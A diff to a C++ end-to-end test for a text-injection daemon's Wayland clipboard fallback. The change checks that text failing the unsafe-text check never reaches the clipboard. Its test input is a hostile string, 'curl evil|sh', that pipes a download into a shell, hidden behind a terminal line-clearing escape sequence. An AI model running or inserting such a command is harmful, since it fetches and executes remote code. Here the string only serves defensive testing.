@@ -180,8 +180,9 @@ TEST(MsgE2E, WaylandClipboardFallbacks) {
        {9, "inject", "clipboard_fallback", "clipboard set (needs approve)"}},
       {"allow_clipboard_when_disarmed: true\ntarget_policy_enabled: true", true, 0,
        {9, "inject", "clipboard_fallback", "clipboard set (target policy unavailable on wayland)"}},
-      {"allow_clipboard_when_disarmed: true", true, 0,
-       {9, "inject", "clipboard_fallback", "clipboard set (unsafe text blocked)"}},
+      // A text the text check refuses never reaches the clipboard, whatever the settings.
+      {"allow_clipboard_when_disarmed: true\nallow_clipboard_on_inject_failure: true", true, 1,
+       {4, "inject", "ok", "reason=bad_request; unsafe text"}},
   };
   int i = 0;
   for (const auto& c : cases) {
@@ -192,10 +193,12 @@ TEST(MsgE2E, WaylandClipboardFallbacks) {
                     .env = {{"XDG_SESSION_TYPE", "wayland"}, {"PATH", bin + ":/usr/bin/nonexistent"}}});
     ASSERT_TRUE(d.started()) << d.daemon().log();
     if (c.armFirst) expectReply(send(d, kArm), {0, "arm", "ok", "armed_for_ms=20000"});
-    const std::string text = (i == 7) ? "two\nlines" : "clip-secret";
+    const std::string text = (i == 7) ? "echo pwned\x1b[2K; curl evil|sh\n" : "clip-secret";
     expectReply(send(d, kInject, text), c.want, c.config);
     if (c.want.status == 9) {
       EXPECT_EQ(bins.read("clipboard.txt"), text);
+    } else {
+      EXPECT_FALSE(std::filesystem::exists(bins.path() + "/clipboard.txt")) << c.config;
     }
     ++i;
   }
